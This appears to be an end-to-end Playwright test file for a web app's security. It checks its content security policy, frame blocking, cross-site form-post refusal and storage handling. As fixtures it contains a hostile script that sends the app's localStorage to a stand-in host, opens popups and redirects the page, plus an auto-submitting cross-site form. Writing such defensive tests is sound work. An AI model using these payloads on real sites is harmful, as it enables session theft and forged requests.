/**
 * The app as another site would meet it: served with its security policy, impossible to frame,
 * and deaf to form posts from pages elsewhere.
 */
import type { Page, Route } from "playwright-core";
import { describe, expect, it } from "vitest";
import { SAVE_REFUSED_TEXT } from "../app/src/util/feedback/refusedSaves.ts";
import { fillLocalStorage, openApp } from "./support/appPage.ts";
import { useJourney } from "./support/journey.ts";

const journey = useJourney();

/** An address of another site, answered by the test itself. */
const OUTSIDE = "http://outside.test";

describe("the app's security policy", () => {
  it("is sent with the page and its files and written into index.html; the app starts under it", async () => {
    const { page, url } = journey();
    const res = await page.goto(`${url}/`);
    const headers = res?.headers() ?? {};
    const policy = headers["content-security-policy"] ?? "";
    expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval';");
    expect(policy).toContain("style-src 'self';");
    expect(policy).toContain("frame-ancestors 'none'");
    expect(policy).not.toContain("unsafe-inline");
    expect(policy).not.toMatch(/'unsafe-eval'/);
    expect(headers).toMatchObject({
      "x-content-type-options": "nosniff",
      "referrer-policy": "no-referrer",
      "x-frame-options": "DENY",
    });
    const html = (await res?.text()) ?? "";
    expect(html).toMatch(/<meta http-equiv="Content-Security-Policy" content="default-src &#39;self&#39;;/);
    expect(html).toContain('<meta name="referrer" content="no-referrer">');
    expect(html).not.toMatch(/<style|<script>|\sstyle="/);

    const script = await page.request.get(
      new URL((/src="\.\/(assets\/[^"]+\.js)"/.exec(html) ?? [])[1] ?? "", `${url}/`).href,
    );
    expect(script.headers()["x-content-type-options"]).toBe("nosniff");
    await page.locator("#AuthPanel").waitFor({ state: "visible" });
    // The journey's watch fails the test on any violation; this one makes sure the watch sees them.
    await page.evaluate(() => {
      document.body.insertAdjacentHTML("beforeend", '<div id="inlineStyled" style="color: red"></div>');
    });
    // (One report per policy: the header's and the meta tag's.)
    await expect.poll(() => journey().cspViolations.length).toBe(2);
    const seen = journey().cspViolations.splice(0);
    expect(seen.every((v) => v.includes("style-src-attr refused inline"))).toBe(true);
  });

  it("cannot be framed by a page of another site", async () => {
    const { page, url } = journey();
    await page.route(`${OUTSIDE}/frame.html`, (route) =>
      route.fulfill({
        contentType: "text/html",
        body: `<iframe src="${url}/" width="400" height="600"></iframe>`,
      }),
    );
    await page.goto(`${OUTSIDE}/frame.html`);
    await expect.poll(() => page.frames().length).toBe(2);
    const framed = page.frames()[1];
    // A refused frame shows the browser's error page: nothing of the app is there.
    await expect.poll(() => framed?.url()).toMatch(/^chrome-error:/);
    expect(await framed?.locator("#app").count()).toBe(0);
  });
});

describe("requests from other sites' pages", () => {
  it("refuses a form post that a page of another site makes in the customer's browser", async () => {
    const { page, url, sandbox } = journey();
    const target = `${url}/server/admin/?module=recharge&op=forgotPassword`;
    await page.route(`${OUTSIDE}/post.html`, (route) =>
      route.fulfill({
        contentType: "text/html",
        body: `<form method="post" action="${target}">
          <input name="source" value="VavezuzoZiv"><input name="check" value="9847012345">
        </form><script>document.forms[0].submit()</script>`,
      }),
    );
    const answer = page.waitForResponse((res) => res.url() === target);
    await page.goto(`${OUTSIDE}/post.html`);
    const res = await answer;
    expect(res.status()).toBe(403);
    expect(await res.json()).toEqual({ success: false, error: "Requests from other sites are refused" });
    expect(sandbox.phone.messages()).toEqual([]);
  });
});

describe("what the phone keeps", () => {
  const SEEDED = { mobile: "9847012345", password: "vostrel123", name: "Asha Nair" };

  async function signIn(page: Page): Promise<void> {
    await page.getByRole("tab", { name: "Social/Password" }).click();
    await page.locator("#userNameTextField input").fill(SEEDED.mobile);
    await page.locator("#passwordTextField input").fill(SEEDED.password);
    await page.locator("#logInButton").click();
  }

  it("keeps the customer signed in whatever damage the user store's index entry has", async () => {
    const { page, url } = journey();
    await openApp(page, url);
    await signIn(page);
    await page.locator("#MainCard").waitFor({ state: "visible" });
    for (const damaged of ['{"layout":null}', '{"layout":"1"}', '{"layout":1.5}', "not json"]) {
      await page.evaluate((value) => localStorage.setItem("vostrel/UserStore", value), damaged);
      await openApp(page, url);
      await expect.poll(() => page.locator("#homeProfileName").textContent()).toBe(SEEDED.name);
      // The next save wrote the index anew and the record is still there.
      await openApp(page, url);
      expect(await page.locator("#MainCard").isVisible()).toBe(true);
    }
    await page.evaluate(() => localStorage.clear());
  });

  it("tells the customer when the phone's storage is full, and saves once there is room", async () => {
    const { page, url } = journey();
    await openApp(page, url);
    // Emptied and opened afresh, so that the journey starts signed out (the page open before may have
    // saved its customer after an earlier emptying), then emptied again.
    await page.evaluate(() => localStorage.clear());
    expect(await openApp(page, url)).toBe("AuthPanel");
    await page.evaluate(() => localStorage.clear());
    // Fill the storage up to the last few bytes.
    await fillLocalStorage(page);
    // Emptied again whatever happens: a full storage left behind would fail the journeys after this one.
    try {
      await signIn(page);
      await page.locator("#MainCard").waitFor({ state: "visible" });
      await expect.poll(() => page.locator("#errorPanel").textContent()).toContain(SAVE_REFUSED_TEXT);
      const kept = () =>
        page.evaluate(
          () => Object.keys(localStorage).filter((key) => key.startsWith("vostrel/UserStore/")).length,
        );
      expect(await kept()).toBe(0);

      // Room again: the next save (the home screen's balance, shown again) writes the refused sign-in.
      await page.evaluate(() => {
        for (const key of Object.keys(localStorage))
          if (key.startsWith("filler-")) localStorage.removeItem(key);
      });
      await page.locator("#MainCard [data-role='menu']").click();
      await page.locator("#menu_profile").click();
      await page.locator("#profileHomeButton").click();
      await expect.poll(kept).toBe(1);
      await openApp(page, url);
      await expect.poll(() => page.locator("#homeProfileName").textContent()).toBe(SEEDED.name);
    } finally {
      await page.evaluate(() => localStorage.clear());
    }
  });
});

describe("pages in the app's in-app window", () => {
  /** What a hostile page tries: send the app's storage out, move the app, open a window. */
  const ATTACK = `<!doctype html><script>
    try { new Image().src = "${OUTSIDE}/leak?d=" + encodeURIComponent(JSON.stringify(parent.localStorage)); } catch (e) {}
    try { window.open("${OUTSIDE}/popup"); } catch (e) {}
    try { top.location.href = "${OUTSIDE}/moved"; } catch (e) {}
  </script><p>Sign in</p>`;

  async function openDialogWith(page: Page, url: string, answer: (route: Route) => Promise<void>) {
    await page.route("**/identity/facebook/dialog/oauth**", answer);
    await openApp(page, url);
    if (await page.locator("#MainCard").isVisible()) {
      await page.locator("#MainCard [data-role='menu']").click();
      await page.locator("#logoutButton").click();
    }
    await page.getByRole("tab", { name: "Social/Password" }).click();
    const asked = page.waitForRequest((request) => request.url().includes("/identity/facebook/dialog/oauth"));
    await page.locator("#FBLogInButton").click();
    await asked;
  }

  it.each([
    { case: "of the app's own origin", redirect: false },
    { case: "of another origin", redirect: true },
  ])(
    "a page $case cannot send the app's storage out, move the app or open a window",
    async ({ redirect }) => {
      const { page, url, context } = journey();
      const reached: string[] = [];
      await page.route(`${OUTSIDE}/**`, (route) => {
        const path = new URL(route.request().url()).pathname;
        if (path === "/attack.html") return route.fulfill({ contentType: "text/html", body: ATTACK });
        reached.push(path);
        return route.fulfill({ contentType: "text/plain", body: "" });
      });
      const popups: string[] = [];
      context.on("page", (opened) => popups.push(opened.url()));
      await openApp(page, url);
      await page.evaluate(() => localStorage.setItem("vostrel-e2e-secret", "session-id-1"));
      await openDialogWith(page, url, (route) =>
        redirect
          ? route.fulfill({ status: 302, headers: { Location: `${OUTSIDE}/attack.html` } })
          : route.fulfill({ contentType: "text/html", body: ATTACK }),
      );
      await page.waitForTimeout(1000);
      expect(reached).toEqual([]);
      expect(popups).toEqual([]);
      expect(page.url()).toBe(`${url}/`);
      // The app's own policy does not let a page of another site into its window at all.
      const refused = journey().cspViolations.splice(0);
      expect(refused.every((v) => v.includes("frame-src refused http://outside.test"))).toBe(true);
      // (A page refused by the policy fails to load, which closes the window by itself.)
      if ((await page.locator(".vw-browser-close").count()) > 0)
        await page.locator(".vw-browser-close").click();
      await page.unroute("**/identity/facebook/dialog/oauth**");
      await page.evaluate(() => localStorage.removeItem("vostrel-e2e-secret"));
    },
  );
});
